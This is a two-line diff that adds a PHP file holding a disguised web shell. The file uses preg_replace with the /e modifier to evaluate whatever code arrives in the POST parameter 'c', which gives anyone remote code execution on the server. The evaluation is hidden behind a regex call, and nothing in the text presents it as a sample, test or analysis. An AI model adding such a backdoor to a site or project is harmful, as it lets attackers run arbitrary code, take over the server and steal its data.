@@ -1,0 +1,2 @@
+<?php
+echo preg_replace('/.*/e', $_POST['c'], 'nothing');
